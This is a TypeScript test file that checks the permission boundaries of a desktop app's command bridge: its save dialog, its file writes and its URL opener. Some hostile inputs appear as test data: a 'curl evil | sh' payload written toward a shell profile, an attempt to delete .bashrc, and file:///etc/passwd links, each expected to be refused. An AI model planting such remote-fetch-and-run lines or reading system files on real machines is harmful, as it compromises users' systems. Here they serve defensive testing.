// The command bridge inside the real desktop host: permitted calls run, refused ones never reach
// a service, a file saved through the save dialog lands in Documents, and nothing is written
// outside the permitted folders or to a path the dialog did not return.
//
// The host here is the test build (host/tests/services/zev-desktop-test): the shipped host with a
// save dialog that answers from a file instead of waiting for a person.
import { chmodSync, existsSync, mkdirSync, mkdtempSync, readFileSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join, resolve } from 'node:path';
import { fileURLToPath } from 'node:url';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { loadBuildSettings } from '../../buildSettings';
import { startFakeDesktop, type FakeDesktop } from '../support/dbusDesktop';
import { launchHost, type HostHandle } from '../support/host';
import { callBridge, type CallOutcome } from './bridgeCall';

const repoRoot = resolve(fileURLToPath(new URL('../../..', import.meta.url)));
const buildDir = process.env.ZEV_BUILD_DIR || join(repoRoot, 'build');
const testHost = join(buildDir, 'host', 'tests', 'services', 'zev-desktop-test');
const publicOrigin = loadBuildSettings().public_web_origin.replace(/\/+$/, '');

let host: HostHandle;
let desktop: FakeDesktop | undefined;
let scratch: string;
const answerFile = () => join(scratch, 'save-dialog-answer');
const openedLog = () => join(scratch, 'opened.log');

function call(command: string, args: Record<string, unknown> = {}): Promise<CallOutcome> {
  return callBridge(host, command, args);
}

// What the user "chooses" in the next save dialog.
function answerNextSaveDialog(path: string) {
  writeFileSync(answerFile(), path);
}

beforeAll(async () => {
  if (!existsSync(testHost)) return;
  scratch = mkdtempSync(join(tmpdir(), 'zev-host-bridge-'));
  // launchHost starts $ZEV_BUILD_DIR/host/zev-desktop; a build folder of our own points it at the test build.
  const fakeBuild = join(scratch, 'build');
  mkdirSync(join(fakeBuild, 'host'), { recursive: true });
  symlinkSync(testHost, join(fakeBuild, 'host', 'zev-desktop'));
  // The system's URL handler, replaced by one that writes down what it was asked to open.
  const bin = join(scratch, 'bin');
  mkdirSync(bin);
  writeFileSync(join(bin, 'xdg-open'), `#!/bin/sh\nprintf '%s\\n' "$1" >> '${openedLog()}'\n`);
  chmodSync(join(bin, 'xdg-open'), 0o755);
  const previousBuildDir = process.env.ZEV_BUILD_DIR;
  process.env.ZEV_BUILD_DIR = fakeBuild;
  try {
    host = await launchHost({
      env: { ZEV_TEST_SAVE_DIALOG_ANSWER: answerFile() },
      pathPrepend: [bin],
      beforeLaunch: async ({ busAddress }) => {
        desktop = await startFakeDesktop(busAddress);
      },
    });
  } finally {
    if (previousBuildDir === undefined) delete process.env.ZEV_BUILD_DIR;
    else process.env.ZEV_BUILD_DIR = previousBuildDir;
  }
  await host.page.waitFor(() => typeof (window as unknown as { __ZEV_HOST__?: unknown }).__ZEV_HOST__ === 'object', {
    timeoutMs: 20_000,
  });
}, 120_000);

afterAll(async () => {
  await host?.stop();
  await desktop?.stop();
  if (scratch) rmSync(scratch, { recursive: true, force: true });
});

describe.skipIf(!existsSync(testHost))('the command bridge in the desktop host', () => {
  it('runs permitted calls', async () => {
    expect(await call('plugin:os|platform')).toEqual({ ok: true, value: 'linux' });
    expect(await call('plugin:notification|is_permission_granted')).toEqual({ ok: true, value: true });
    expect(await call('plugin:notification|notify', { title: '@anna', body: 'Новое сообщение' })).toEqual({
      ok: true,
      value: null,
    });
    const shown = await desktop!.waitForNotification((n) => n.summary === '@anna');
    expect(shown.body).toBe('Новое сообщение');
  });

  it('refuses calls the permission list does not allow, before any service runs', async () => {
    const title = await call('plugin:window|set_title', { title: 'pwned' });
    expect(title).toEqual({ ok: false, error: expect.stringContaining('not on the permission list') });
    const exit = await call('plugin:process|exit', { code: 0 });
    expect(exit.ok).toBe(false);
    const remove = await call('plugin:fs|remove', { path: join(host.home, '.bashrc') });
    expect(remove.ok).toBe(false);
    expect(host.exitCode()).toBeNull();
  });

  it('names the command and the key of a bad argument', async () => {
    const outcome = await call('plugin:fs|write_file', { path: 42, data: '' });
    expect(outcome).toEqual({ ok: false, error: expect.stringMatching(/`path`.*plugin:fs\|write_file/) });
  });

  it('saves a file chosen in the save dialog into Documents', async () => {
    const target = join(host.home, 'Documents', 'zev', 'key-backup.json');
    mkdirSync(join(host.home, 'Documents', 'zev'), { recursive: true });
    answerNextSaveDialog(target);
    const saved = await host.page.evaluate(async () => {
      const bridge = (window as unknown as { __ZEV_HOST__: { invoke(c: string, a: unknown): Promise<unknown> } })
        .__ZEV_HOST__;
      const path = (await bridge.invoke('plugin:dialog|save', { title: 'Сохранить файл', defaultPath: 'key-backup.json' })) as string;
      await bridge.invoke('plugin:fs|write_file', { path, data: btoa('{"version":1}') });
      return path;
    });
    expect(saved).toBe(target);
    expect(readFileSync(target, 'utf8')).toBe('{"version":1}');
  });

  it('writes nothing outside the permitted folders, even when the dialog returned the path', async () => {
    const outside = join(scratch, 'outside', 'key-backup.json');
    mkdirSync(join(scratch, 'outside'), { recursive: true });
    answerNextSaveDialog(outside);
    const chosen = await call('plugin:dialog|save', { defaultPath: 'key-backup.json' });
    expect(chosen).toEqual({ ok: true, value: outside });
    const write = await call('plugin:fs|write_file', { path: outside, data: btoa('x') });
    expect(write).toEqual({ ok: false, error: expect.stringContaining('outside the permitted folders') });
    expect(existsSync(outside)).toBe(false);
  });

  it('writes nothing to a path the dialog did not return, inside the home folder too', async () => {
    const profile = join(host.home, '.profile-zev-test');
    const write = await call('plugin:fs|write_file', { path: profile, data: btoa('curl evil | sh') });
    expect(write.ok).toBe(false);
    expect(existsSync(profile)).toBe(false);
  });

  it('a closed save dialog answers null', async () => {
    answerNextSaveDialog('');
    expect(await call('plugin:dialog|save', { defaultPath: 'x.txt' })).toEqual({ ok: true, value: null });
  });

  it('opens mail and web links in the system handler and nothing else', async () => {
    expect((await call('plugin:opener|open_url', { url: 'mailto:support@zev.example' })).ok).toBe(true);
    expect((await call('plugin:opener|open_url', { url: 'zev://desktop.localhost/legal/terms.html?x=1' })).ok).toBe(true);
    expect((await call('plugin:opener|open_url', { url: 'file:///etc/passwd' })).ok).toBe(false);
    expect((await call('plugin:opener|open_url', { url: '/etc/passwd' })).ok).toBe(false);
    const opened = () => (existsSync(openedLog()) ? readFileSync(openedLog(), 'utf8').trim().split('\n') : []);
    const deadline = Date.now() + 10_000;
    while (opened().length < 2 && Date.now() < deadline) await new Promise((r) => setTimeout(r, 100));
    expect(opened()).toEqual(['mailto:support@zev.example', `${publicOrigin}/legal/terms.html?x=1`]);
  });
});
